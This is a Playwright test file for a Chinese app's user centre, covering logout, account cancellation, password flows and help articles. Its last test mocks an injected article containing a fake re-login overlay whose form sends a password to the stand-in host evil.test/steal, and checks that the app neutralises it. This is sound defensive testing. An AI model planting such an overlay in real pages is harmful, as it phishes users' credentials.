import type { Page } from '@playwright/test';
import { test, expect, prefKey, storeSession, storedPreference, type StandIn } from './fixtures';
import { LoginScreen } from './pages/login_page';
import { toast, topPage } from './pages/screen';
import {
  AboutPage,
  CancellationPrompt,
  CustomerServicePage,
  EditPasswordPage,
  SetPasswordPage,
  SettingsPage,
  UserCentre,
} from './pages/user_centre_pages';

/**
 * The exact set of preference keys that must survive a logout. The comparison is for equality, so
 * a new preference that outlives the session has to be added here, and one that is cleared must
 * not be.
 */
const GUIDE_FLAGS = [
  'FirstInstallationToPersonalGuideHome',
  'FirstInstallationToGuideHome112',
  'FirstInstallationToGuidePersonalCenter',
  'FirstInstallationToGuideAddRecord',
  'FirstInstallationToCad',
  'FirstInstallationToGeneralSituation72',
  'FirstInstallation',
  'FirstInstallationToAnswer',
];

/** Opens the "我的" tab signed in as `phone`, with the stored user map the logins write. */
async function openCentre(page: Page, standIn: StandIn, phone = '13800000001', hasPassword = true) {
  const session = await standIn.login(phone);
  await storeSession(page, { ...session, user: { ...session.user, hasPassword } });
  const centre = new UserCentre(page);
  await centre.open();
  await expect(centre.profileCard).toBeVisible();
  return centre;
}

/**
 * Omitted arguments arrive in `openCentre` as undefined, so its defaults apply: the first phone,
 * with a password.
 */
async function openSettings(page: Page, standIn: StandIn, phone?: string, hasPassword?: boolean) {
  const centre = await openCentre(page, standIn, phone, hasPassword);
  await centre.row('功能设置').tap();
  const settings = new SettingsPage(page);
  await expect(settings.logoutButton).toBeVisible();
  return settings;
}

/** The preference keys the app holds, without the store's prefix. */
function storedKeys(page: Page): Promise<string[]> {
  // The callback runs in the browser and cannot see this module's scope, so the prefix is handed
  // over as an argument.
  return page.evaluate((prefix) => {
    const keys: string[] = [];
    for (let i = 0; i < localStorage.length; i += 1) {
      const key = localStorage.key(i);
      if (key?.startsWith(prefix)) keys.push(key.slice(prefix.length));
    }
    // Local storage promises no useful key order; sorting here and in the expected list makes the
    // comparison depend on content only.
    return keys.sort();
  }, prefKey(''));
}

/**
 * Waits for the login page first, then polls the keys, since clearing the store may finish after
 * the page has changed. A leftover `token` fails this just as a lost guide flag does.
 */
async function expectLoggedOut(page: Page) {
  await expect(new LoginScreen(page).password).toBeVisible();
  await expect.poll(() => storedKeys(page)).toEqual([...GUIDE_FLAGS].sort());
  for (const flag of GUIDE_FLAGS) expect(await storedPreference(page, flag)).toBe('true');
}

test.describe('我的', () => {
  test('shows the profile card and the three rows; a pull loads the reports and marks the unread one', { tag: '@tablet' }, async ({
    page,
    standIn,
  }) => {
    const centre = await openCentre(page, standIn);
    await expect(centre.profileCard).toContainText('张工');
    await expect(centre.profileCard).toContainText('13800000001');
    for (const label of ['功能设置', '客服助手', '关于我们'] as const) await expect(centre.row(label)).toBeVisible();
    // Checked before the pull, so the dot seen afterwards must come from the reports that the pull
    // loads.
    await expect(centre.unreadDot).toHaveCount(0);

    await centre.pullDown();
    await expect(centre.refreshDone).toBeVisible();
    await expect(centre.unreadDot).toBeVisible();
  });

  test('a user whose reports are all read gets no red dot', async ({ page, standIn }) => {
    // Guards the premise of the test: an unread report does exist, but for user 1. Without it, a
    // missing dot could simply mean that the seed holds nothing unread.
    const [weekly] = await standIn.rows<{ id: number; userId: number; readFlag: number }>('user_reports');
    expect(weekly).toMatchObject({ userId: 1, readFlag: 0 });
    const centre = await openCentre(page, standIn, '13800000003');
    // Registered before the pull so a quick answer is not missed. Awaiting it matters because a
    // count of zero would also pass while the reports are still on their way.
    const answered = page.waitForResponse('**/api/userReport/queryByType');
    await centre.pullDown();
    await answered;
    await expect(centre.refreshDone).toBeVisible();
    await expect(centre.unreadDot).toHaveCount(0);
  });
});

test.describe('功能设置', () => {
  test('"退出登录" ends the usage period and the push binding, keeps only the guide flags and opens the login', async ({
    page,
    standIn,
  }) => {
    const settings = await openSettings(page, standIn);
    // Both waits start before the tap, as the requests may leave at once. They resolve when a
    // request is sent, whatever the answer.
    const ended = page.waitForRequest('**/api/pmTimeUsed/endTicktock');
    const unbound = page.waitForRequest('**/api/pushManage/unbindRegistrationId');
    await settings.logoutButton.tap();
    await Promise.all([ended, unbound]);
    await expectLoggedOut(page);
  });

  test('"退出登录" offline still ends the session on the device', async ({ page, standIn }) => {
    const settings = await openSettings(page, standIn);
    // A device keeps its pages in the app package: offline, only the back end is out of reach.
    let refused = 0;
    await page.route('**/api/**', (route) => {
      refused += 1;
      return route.abort('internetdisconnected');
    });
    await settings.logoutButton.tap();
    await expectLoggedOut(page);
    // Aborted calls are counted too, so a retry of either would raise this to 3. The number is
    // read after the logout has been confirmed, because this assertion does not wait.
    expect(refused).toBe(2);
  });

  test('"注销账号" asks first; "取消" keeps the account, "确定" cancels it and logs out', async ({ page, standIn }) => {
    const settings = await openSettings(page, standIn);
    const prompt = new CancellationPrompt(page);
    await settings.row('注销账号').tap();
    await expect(prompt.dialog).toContainText('是否确定注销账号？');
    await prompt.button('取消').tap();
    await expect(prompt.dialog).toHaveCount(0);
    expect(await standIn.rows('cancelled_accounts')).toEqual([]);

    await settings.row('注销账号').tap();
    await prompt.button('确定').tap();
    await expectLoggedOut(page);
    // Exactly one row: the earlier "取消" added none, and "确定" added one for the default user. The
    // time differs per run, so only its type is checked.
    expect(await standIn.rows('cancelled_accounts')).toEqual([{ userId: 1, tmCancel: expect.any(Number) }]);
  });
});

test.describe('passwords', () => {
  test('changing the password with the old one; the checks come first, then the login page', async ({
    page,
    standIn,
  }) => {
    const settings = await openSettings(page, standIn);
    await settings.row('修改密码').tap();
    const form = new EditPasswordPage(page);
    // The old password is right here, so the single message can only concern the new one: "abcde"
    // has 5 characters, one short of the minimum of 6.
    await form.current.fill('Demo@123456');
    await form.newPassword.fill('abcde');
    await form.confirmation.fill('abcde');
    await form.confirmButton.tap();
    await expect(form.messages).toHaveText(['请设置6-16数字或字符密码']);

    // Now the new password passes the form's check with 10 characters, so the refusal arrives as a
    // toast about the old one.
    await form.current.fill('wrong-one');
    await form.newPassword.fill('New@654321');
    await form.confirmation.fill('New@654321');
    await form.confirmButton.tap();
    await expect(toast(page, '原密码错误')).toBeVisible();

    // Only the old password is retyped; the other two fields must still hold "New@654321" from the
    // refused attempt.
    await form.current.fill('Demo@123456');
    await form.confirmButton.tap();
    await expect(toast(page, '修改成功')).toBeVisible();
    const login = new LoginScreen(page);
    await expect(login.password).toBeVisible();
    expect(await storedPreference(page, 'token')).toBeNull();
    expect(await storedPreference(page, 'userInfo')).toBeNull();

    // Logging in by hand with the new password shows that the back end took the change, not just
    // that the page reported success.
    await login.phone.fill('13800000001');
    await login.password.fill('New@654321');
    await login.agreement.tap();
    await login.loginButton.tap();
    await expect(topPage(page, '/navigation')).toBeVisible();
  });

  test.describe('an account without a password', () => {
    test.use({ seed: 'withoutPassword' });

    test('sets a first one; blanks only are refused', async ({ page, standIn }) => {
      // The false flag matches the seeded account and brings up "设置密码" in place of "修改密码".
      const settings = await openSettings(page, standIn, '13800000004', false);
      await settings.row('设置密码').tap();
      const form = new SetPasswordPage(page);
      // Six blanks per field, so the fields are not empty as strings. One message is expected for
      // each field, in this order.
      await form.newPassword.fill('      ');
      await form.confirmation.fill('      ');
      await form.confirmButton.tap();
      await expect(form.messages).toHaveText(['      新密码不能为空', '      密码不能为空'], { useInnerText: true });

      await form.newPassword.fill('First@123');
      await form.confirmation.fill('First@123');
      await form.confirmButton.tap();
      await expect(toast(page, '设置成功')).toBeVisible();
      const login = new LoginScreen(page);
      await expect(login.password).toBeVisible();
      expect(await storedPreference(page, 'token')).toBeNull();

      await login.phone.fill('13800000004');
      await login.password.fill('First@123');
      await login.agreement.tap();
      await login.loginButton.tap();
      await expect(topPage(page, '/navigation')).toBeVisible();
    });
  });
});

test('关于我们 shows the version and opens the three agreements', async ({ page, standIn }) => {
  const centre = await openCentre(page, standIn);
  await centre.row('关于我们').tap();
  const about = new AboutPage(page);
  await expect(about.version).toBeVisible();
  for (const [link, title] of [
    ['《用户服务协议》、', '溪棠堡用户服务协议'],
    ['《隐私政策》及', '溪棠堡隐私政策'],
    ['《知识产权条款》', '溪棠堡知识产权条款'],
  ] as const) {
    // Each round must end back on the version page, since the next link is tapped from there.
    await about.link(link).tap();
    await expect(about.agreement(title)).toBeVisible();
    await about.agreementBack().tap();
    await expect(about.version).toBeVisible();
  }
});

test('客服助手 shows the contact card, dials from its sheet and shows an article without running its script', async ({
  page,
  standIn,
}) => {
  // Has to be added before the centre opens, because init scripts only run in documents loaded
  // afterwards. It records scripted clicks on `tel:` links instead of letting them through; other
  // anchors keep the original click.
  await page.addInitScript(() => {
    const dialled: string[] = [];
    (window as unknown as { __dialled: string[] }).__dialled = dialled;
    const click = HTMLAnchorElement.prototype.click;
    // A plain function, not an arrow, so that `this` is the clicked anchor.
    HTMLAnchorElement.prototype.click = function (this: HTMLAnchorElement) {
      if (this.protocol === 'tel:') dialled.push(this.href);
      else click.call(this);
    };
  });
  const centre = await openCentre(page, standIn);
  await centre.row('客服助手').tap();
  const service = new CustomerServicePage(page);
  await expect(service.contactCard).toContainText('HI~,遇到难题了吗？可以通过这些方式联系棠堡客服反馈哦。');
  await expect(service.contactCard).toContainText('工作日9：00-17：30');
  // The number is read from the card as the text made of digits and hyphens only, so the card, the
  // sheet's button and the dialled link must all agree: "12-34" on the card would require
  // `tel:12-34`.
  const phone = (await service.contactCard.getByText(/^[\d-]+$/).textContent()) ?? '';

  await service.contactCard.getByRole('button', { name: '拨打' }).tap();
  await service.callSheet.getByRole('button', { name: phone }).tap();
  expect(await page.evaluate(() => (window as unknown as { __dialled: string[] }).__dialled)).toEqual([`tel:${phone}`]);
  await service.callSheet.getByRole('button', { name: '取消' }).tap();
  await expect(service.callSheet).toHaveCount(0);

  for (const name of ['账号与登录', '项目管理', '其他问题']) await expect(service.helpType(name)).toBeVisible();
  await service.helpType('账号与登录').tap();
  await expect(service.questions.getByRole('button', { name: '如何修改登录密码？' })).toBeVisible();
  await service.questions.getByRole('button', { name: '收不到短信验证码怎么办？' }).tap();
  await expect(service.articleHeading('收不到短信验证码怎么办？')).toBeVisible();
  await expect(page.getByText('请确认手机号填写正确并检查短信拦截设置。')).toBeVisible();
  await expect(page.locator('article script')).toHaveCount(0);
  await expect(page.locator('article img')).not.toHaveAttribute('onerror');
  // Complements the markup checks above by looking for effects: a flag that was never set reads as
  // false.
  const ran = await page.evaluate(() => {
    const w = window as unknown as { __helpScriptRan?: boolean; __helpHandlerRan?: boolean };
    return { script: w.__helpScriptRan ?? false, handler: w.__helpHandlerRan ?? false };
  });
  expect(ran).toEqual({ script: false, handler: false });
});

test('an article’s overlay, form and links stay inside it: the app bar answers, links open outside', async ({
  page,
  standIn,
}) => {
  // Replaces the article with one holding a full-screen fixed overlay, a form and an outside link;
  // it must be in place before the question is opened.
  await page.route('**/api/queryCustomerSupportContent', (route) =>
    route.fulfill({
      json: {
        success: true,
        errorInfo: null,
        result: [
          '<div style="position: fixed; inset: 0; z-index: 9999; background: rgba(255, 0, 0, 0.6)">请重新登录' +
            '<form action="https://evil.test/steal"><input name="password"><button>登录</button></form></div>' +
            '<p><a href="https://example.test/guide">查看官网</a></p>',
        ],
      },
    }),
  );
  // Set on the context because the link opens in a new page, which a route on `page` would not
  // cover.
  await page.context().route('https://example.test/**', (route) => route.fulfill({ body: 'guide' }));
  const centre = await openCentre(page, standIn);
  await centre.row('客服助手').tap();
  const service = new CustomerServicePage(page);
  await service.helpType('账号与登录').tap();
  await service.questions.getByRole('button', { name: '收不到短信验证码怎么办？' }).tap();
  const article = page.locator('article');
  await expect(article.getByText('请重新登录')).toBeVisible();
  // The form and its controls are gone while the overlay's own text, checked just before, remains.
  await expect(article.locator('form, input, button')).toHaveCount(0);
  const box = await article.boundingBox();
  const overlay = await article.getByText('请重新登录').boundingBox();
  // If the article began at y = 56, an overlay pinned to the viewport would sit at 0 and fail; one
  // held inside the article starts at 56 or lower down.
  expect(overlay!.y).toBeGreaterThanOrEqual(box!.y);

  const appUrl = page.url();
  // The popup wait precedes the tap, and the unchanged address afterwards shows that the app's own
  // page did not navigate.
  const opened = page.waitForEvent('popup');
  await article.getByRole('link', { name: '查看官网' }).tap();
  expect((await opened).url()).toBe('https://example.test/guide');
  expect(page.url()).toBe(appUrl);

  // Nothing covers the app bar: its back button takes the tap.
  await page.getByRole('button', { name: '返回' }).tap();
  await expect(service.questions).toBeVisible();
});
